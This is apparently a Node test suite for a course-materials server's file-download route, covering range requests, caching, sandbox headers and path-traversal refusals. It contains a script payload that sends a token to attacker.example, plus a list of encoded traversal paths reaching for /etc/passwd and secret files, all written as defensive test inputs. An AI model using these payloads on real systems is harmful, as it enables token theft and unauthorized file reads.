import assert from 'node:assert/strict';
import { createHash, randomBytes } from 'node:crypto';
import { mkdir, symlink, writeFile } from 'node:fs/promises';
import http from 'node:http';
import path from 'node:path';
import { after, before, describe, it } from 'node:test';
import { dayBefore } from '../src/shared/days.ts';
import { parseRange, parseUploadPath } from '../src/files/upload_files.ts';
import { importUnits } from './catalogue_fixture.ts';
import { startTestServer, storeKinds } from './helpers.ts';
import type { TestServer } from './helpers.ts';

/**
 * Written to places that no download may reach; the refusal tests search the response bodies for
 * it.
 */
const SECRET = 'top secret database content';
/**
 * Random bytes, so a lost, repeated or swapped piece changes the digest. The odd 17 bytes make the
 * size 3,145,745, which leaves a short remainder after any power-of-two chunk larger than 16
 * bytes, up to 1 MiB.
 */
const BIG = randomBytes(3 * 1024 * 1024 + 17);
/**
 * Plain ASCII, 22 characters, so `NOTES.length` is also its length in bytes; the header checks
 * rely on that.
 */
const NOTES = 'Lecture notes, week 1\n';

interface RawResponse {
  status: number;
  headers: http.IncomingHttpHeaders;
  body: Buffer;
}

/** The session every download sends, as the app does; set once the server is up. */
let sessionToken = '';

/** A request whose path goes out exactly as written: fetch and URL would tidy dot segments away. */
function rawRequest(server: TestServer, method: string, rawPath: string, extraHeaders: Record<string, string> = {}) {
  // Only the port is taken from the parsed origin; `rawPath` never passes through `URL`.
  const { port } = new URL(server.origin);
  // `extraHeaders` comes last, so a caller can also replace the session header.
  const headers = { authorization: `Bearer ${sessionToken}`, ...extraHeaders };
  return new Promise<RawResponse>((resolve, reject) => {
    const request = http.request({ host: '127.0.0.1', port, method, path: rawPath, headers }, (response) => {
      const chunks: Buffer[] = [];
      response.on('data', (chunk: Buffer) => chunks.push(chunk));
      // Resolves only once the body has ended, so callers compare complete bodies. Chunks are
      // joined as bytes, because decoding them as text would damage binary files.
      response.on('end', () =>
        resolve({ status: response.statusCode ?? 0, headers: response.headers, body: Buffer.concat(chunks) }),
      );
    });
    request.on('error', reject);
    request.end();
  });
}

describe('upload paths', () => {
  it('read one folder and one plain file name, decoded once', () => {
    assert.deepEqual(parseUploadPath('year2/My%20Notes.pdf'), { folder: 'year2', fileName: 'My Notes.pdf' });
    // `%25` is a percent sign, so one decoding gives `%252e.pdf`; a second would give `%2e.pdf`
    // and fail here.
    assert.deepEqual(parseUploadPath('shared/%25252e.pdf'), { folder: 'shared', fileName: '%252e.pdf' });
    // `%32` is the digit 2, so the folder is checked after decoding, not before.
    assert.deepEqual(parseUploadPath('year%32/a.pdf'), { folder: 'year2', fileName: 'a.pdf' });
    // Separators, dot segments and NUL are refused whether written plainly or percent-encoded.
    // `yea%72` decodes to `year`, which is not a known folder, and `%E0%A4%A` is a broken escape
    // that has to end in null instead of an exception.
    for (const bad of [
      'year2/..',
      'year2/%2e%2e',
      'year2/a%2Fb',
      'year2/a%5cb',
      'year2/a\\b',
      'year2/a%00',
      'yea%72/x',
      'year5/x',
      'year2/',
      'year2/a/b',
      '/etc/passwd',
      'year2/%E0%A4%A',
    ]) {
      assert.equal(parseUploadPath(bad), null, bad);
    }
  });

  it('read one byte range, and the whole file for anything else', () => {
    // The size is 100, so the last byte is 99. `bytes=-10` means the last ten bytes, 100 - 10 = 90
    // to 99, and an end of 500 is cut to 99. A start at 100 or a suffix of zero bytes selects
    // nothing and is unsatisfiable. A backwards range, several ranges or another unit count as no
    // range at all.
    const cases: Array<[string | undefined, unknown]> = [
      [undefined, { kind: 'full' }],
      ['bytes=0-9', { kind: 'partial', start: 0, end: 9 }],
      ['bytes=90-', { kind: 'partial', start: 90, end: 99 }],
      ['bytes=-10', { kind: 'partial', start: 90, end: 99 }],
      ['bytes=50-500', { kind: 'partial', start: 50, end: 99 }],
      ['bytes=100-', { kind: 'unsatisfiable' }],
      ['bytes=-0', { kind: 'unsatisfiable' }],
      ['bytes=9-3', { kind: 'full' }],
      ['bytes=0-1,5-6', { kind: 'full' }],
      ['items=0-1', { kind: 'full' }],
    ];
    for (const [header, expected] of cases) assert.deepEqual(parseRange(header, 100), expected, header);
  });
});

for (const kind of storeKinds) {
  describe(`uploads on ${kind}`, () => {
    let server: TestServer;
    let notesId: number;
    before(async () => {
      server = await startTestServer({ store: kind });
      await importUnits(server, [
        {
          unit_code: 'CSC201',
          unit_name: 'Data Structures',
          year_of_study: 2,
          materials: [
            { material_name: 'Week 1', file: 'year2/Week 1 notes.pdf', content: NOTES },
            { material_name: 'Big file', file: 'shared/big.bin', content: BIG },
            { material_name: 'Reading', file: 'year2/reading.txt', content: 'read this\n' },
          ],
        },
      ]);
      const found = await server.request('GET', 'search.php?q=week', { token: await server.readerToken() });
      notesId = found.json[0].material_id;
      sessionToken = (await server.createStudent()).token;
      const uploads = path.join(server.dataDir, 'uploads');
      await writeFile(path.join(server.dataDir, 'secret.txt'), SECRET);
      await writeFile(path.join(uploads, 'secret.txt'), SECRET);
      await mkdir(path.join(uploads, 'year2', 'inner'), { recursive: true });
      await mkdir(path.join(uploads, 'year1'), { recursive: true });
      await writeFile(path.join(uploads, 'year2', 'inner', 'hidden.txt'), SECRET);
      await symlink(path.join(server.dataDir, 'secret.txt'), path.join(uploads, 'year2', 'link-out.txt'));
      await symlink(path.join(uploads, 'year2', 'inner'), path.join(uploads, 'year1', 'dir-link'));
      await symlink(path.join(uploads, 'year2', 'reading.txt'), path.join(uploads, 'year2', 'link-in.txt'));
      await writeFile(path.join(uploads, 'year2', '.hidden.txt'), SECRET);
    });
    after(() => server.close());

    const notesPath = '/quorvel/uploads/year2/Week%201%20notes.pdf';
    const downloadsToday = async () => {
      const trending = await server.store.catalogue.trendingUnitIds(dayBefore(0), 10);
      return trending.length;
    };

    it('sends every file sandboxed, and everything but a PDF as an attachment under its own name', async () => {
      const uploads = path.join(server.dataDir, 'uploads', 'shared');
      await mkdir(uploads, { recursive: true });
      const hostile = '<script>fetch("https://attacker.example/?t=" + localStorage.getItem("token"))</script>';
      const cases: Array<[string, string, string | null]> = [
        ['page.html', 'application/octet-stream', `attachment; filename="page.html"; filename*=UTF-8''page.html`],
        ['picture.svg', 'application/octet-stream', `attachment; filename="picture.svg"; filename*=UTF-8''picture.svg`],
        ['data.rdf', 'application/octet-stream', `attachment; filename="data.rdf"; filename*=UTF-8''data.rdf`],
        ['feed.atom', 'application/octet-stream', `attachment; filename="feed.atom"; filename*=UTF-8''feed.atom`],
        [
          'Übung 1 #2.txt',
          'text/plain; charset=utf-8',
          `attachment; filename="_bung 1 #2.txt"; filename*=UTF-8''%C3%9Cbung%201%20%232.txt`,
        ],
        ['notes.pdf', 'application/pdf', null],
      ];
      for (const [name, type, disposition] of cases) {
        await writeFile(path.join(uploads, name), hostile);
        const response = await rawRequest(server, 'GET', `/quorvel/uploads/shared/${encodeURIComponent(name)}`);
        assert.equal(response.status, 200, name);
        assert.equal(response.headers['content-security-policy'], "sandbox; default-src 'none'", name);
        assert.equal(response.headers['x-content-type-options'], 'nosniff', name);
        assert.equal(response.headers['content-type'], type, name);
        assert.equal(response.headers['content-disposition'], disposition ?? undefined, name);
      }
      // Refusals too: nothing under uploads/ is ever a page of this origin.
      const missing = await rawRequest(server, 'GET', '/quorvel/uploads/shared/none.html');
      assert.equal(missing.status, 404);
      assert.equal(missing.headers['content-security-policy'], "sandbox; default-src 'none'");
    });

    it('answers HEAD with the length and the headers, and no body', async () => {
      const response = await rawRequest(server, 'HEAD', notesPath);
      assert.equal(response.status, 200);
      assert.equal(response.headers['content-length'], String(NOTES.length));
      assert.equal(response.headers['content-type'], 'application/pdf');
      assert.equal(response.headers['accept-ranges'], 'bytes');
      assert.ok(response.headers.etag);
      assert.ok(response.headers['last-modified']);
      assert.equal(response.body.length, 0);
      assert.equal(await downloadsToday(), 0);
    });

    it('serves a name with spaces percent-encoded, typed by extension, and counts a full download', async () => {
      const response = await rawRequest(server, 'GET', notesPath);
      assert.equal(response.status, 200);
      assert.equal(response.body.toString(), NOTES);
      const text = await rawRequest(server, 'GET', '/quorvel/uploads/year2/reading.txt');
      assert.match(String(text.headers['content-type']), /^text\/plain/);
      await server.app.background.settled();
      assert.equal(await downloadsToday(), 1);
    });

    it('streams a large file whole', async () => {
      const response = await rawRequest(server, 'GET', '/quorvel/uploads/shared/big.bin');
      assert.equal(response.status, 200);
      assert.equal(response.headers['content-length'], String(BIG.length));
      assert.equal(
        createHash('sha256').update(response.body).digest('hex'),
        createHash('sha256').update(BIG).digest('hex'),
      );
    });

    it('sends large files whole to several clients at once, and after a client went away', async () => {
      const bigPath = '/quorvel/uploads/shared/big.bin';
      const { port } = new URL(server.origin);
      // A client that reads the head and a little of the body, then hangs up.
      await new Promise<void>((resolve, reject) => {
        const request = http.get({ host: '127.0.0.1', port, path: bigPath }, (response) => {
          response.once('data', () => {
            request.destroy();
            resolve();
          });
        });
        request.on('error', (error: NodeJS.ErrnoException) =>
          error.code === 'ECONNRESET' ? resolve() : reject(error),
        );
      });
      const digest = (data: Buffer) => createHash('sha256').update(data).digest('hex');
      const ranges: Array<[Record<string, string>, Buffer]> = [
        [{}, BIG],
        [{}, BIG],
        [{ range: 'bytes=1000-2200000' }, BIG.subarray(1000, 2_200_001)],
        [{ range: 'bytes=2097150-' }, BIG.subarray(2_097_150)],
      ];
      const responses = await Promise.all(ranges.map(([headers]) => rawRequest(server, 'GET', bigPath, headers)));
      responses.forEach((response, index) => {
        const expected = ranges[index][1];
        assert.equal(response.headers['content-length'], String(expected.length));
        assert.equal(digest(response.body), digest(expected), `download ${index}`);
      });
    });

    it('answers ranges with 206, and 416 outside the file', async () => {
      const first = await rawRequest(server, 'GET', notesPath, { range: 'bytes=0-6' });
      assert.equal(first.status, 206);
      assert.equal(first.body.toString(), 'Lecture');
      assert.equal(first.headers['content-range'], `bytes 0-6/${NOTES.length}`);
      assert.equal(first.headers['content-length'], '7');
      const tail = await rawRequest(server, 'GET', '/quorvel/uploads/shared/big.bin', { range: 'bytes=-17' });
      assert.equal(tail.status, 206);
      assert.deepEqual(tail.body, BIG.subarray(BIG.length - 17));
      const outside = await rawRequest(server, 'GET', notesPath, { range: `bytes=${NOTES.length}-` });
      assert.equal(outside.status, 416);
      assert.equal(outside.headers['content-range'], `bytes */${NOTES.length}`);
    });

    it('answers 304 to a matching validator, and the whole file when If-Range no longer holds', async () => {
      const { headers } = await rawRequest(server, 'HEAD', notesPath);
      const etag = String(headers.etag);
      const byTag = await rawRequest(server, 'GET', notesPath, { 'if-none-match': etag });
      assert.equal(byTag.status, 304);
      assert.equal(byTag.body.length, 0);
      const byDate = await rawRequest(server, 'GET', notesPath, {
        'if-modified-since': String(headers['last-modified']),
      });
      assert.equal(byDate.status, 304);
      const changed = await rawRequest(server, 'GET', notesPath, { 'if-none-match': '"other"' });
      assert.equal(changed.status, 200);
      const stale = await rawRequest(server, 'GET', notesPath, { range: 'bytes=0-6', 'if-range': '"other"' });
      assert.equal(stale.status, 200);
      assert.equal(stale.body.toString(), NOTES);
      const fresh = await rawRequest(server, 'GET', notesPath, { range: 'bytes=0-6', 'if-range': etag });
      assert.equal(fresh.status, 206);
    });

    it('does not count ranges, HEAD or 304 as downloads', async () => {
      const before = await server.store.catalogue.findMaterial(notesId);
      assert.ok(before);
      const count = async () => {
        const rows = await server.store.catalogue.unitPopularity(2);
        return rows[0].activity;
      };
      // Full downloads of the tests above are counted once their responses have gone out.
      await server.app.background.settled();
      const start = await count();
      await rawRequest(server, 'GET', notesPath, { range: 'bytes=0-1' });
      await rawRequest(server, 'HEAD', notesPath);
      await server.app.background.settled();
      assert.equal(await count(), start);
    });

    it('follows a link that stays inside its folder', async () => {
      const response = await rawRequest(server, 'GET', '/quorvel/uploads/year2/link-in.txt');
      assert.equal(response.status, 200);
      assert.equal(response.body.toString(), 'read this\n');
    });

    const escapes = [
      '/quorvel/uploads/year2/../../secret.txt',
      '/quorvel/uploads/year2/../secret.txt',
      '/quorvel/uploads/../secret.txt',
      '/quorvel/uploads/year2/..%2Fsecret.txt',
      '/quorvel/uploads/year2/..%2f..%2fsecret.txt',
      '/quorvel/uploads/year2/%2e%2e%2fsecret.txt',
      '/quorvel/uploads/year2/%2e%2e/secret.txt',
      '/quorvel/uploads/year2/..%5Csecret.txt',
      '/quorvel/uploads/year2/..\\secret.txt',
      '/quorvel/uploads/year2/%252e%252e%252fsecret.txt',
      '/quorvel/uploads/year2/secret.txt%00.pdf',
      '/quorvel/uploads/year2/%00',
      '/quorvel/uploads/%2Fetc%2Fpasswd',
      '/quorvel/uploads//etc/passwd',
      '/quorvel/uploads/year2//secret.txt',
      '/quorvel/uploads/year2/inner/hidden.txt',
      '/quorvel/uploads/year2/inner%2Fhidden.txt',
      '/quorvel/uploads/year2/inner',
      '/quorvel/uploads/year2/link-out.txt',
      '/quorvel/uploads/year1/dir-link/hidden.txt',
      '/quorvel/uploads/secret.txt',
      '/quorvel/uploads/private/secret.txt',
      '/quorvel/uploads/year2',
      '/quorvel/uploads/year2/',
      '/quorvel/uploads/year2/missing.pdf',
      '/quorvel/uploads/year2/%E0%A4%A',
      '/quorvel/uploads/year2/.hidden.txt',
    ];
    for (const escape of escapes) {
      it(`refuses ${escape} and reads nothing outside the folder`, async () => {
        for (const method of ['GET', 'HEAD']) {
          const response = await rawRequest(server, method, escape);
          assert.ok([400, 404].includes(response.status), `${method} ${escape}: ${response.status}`);
          assert.ok(!response.body.toString().includes(SECRET));
        }
      });
    }
  });
}
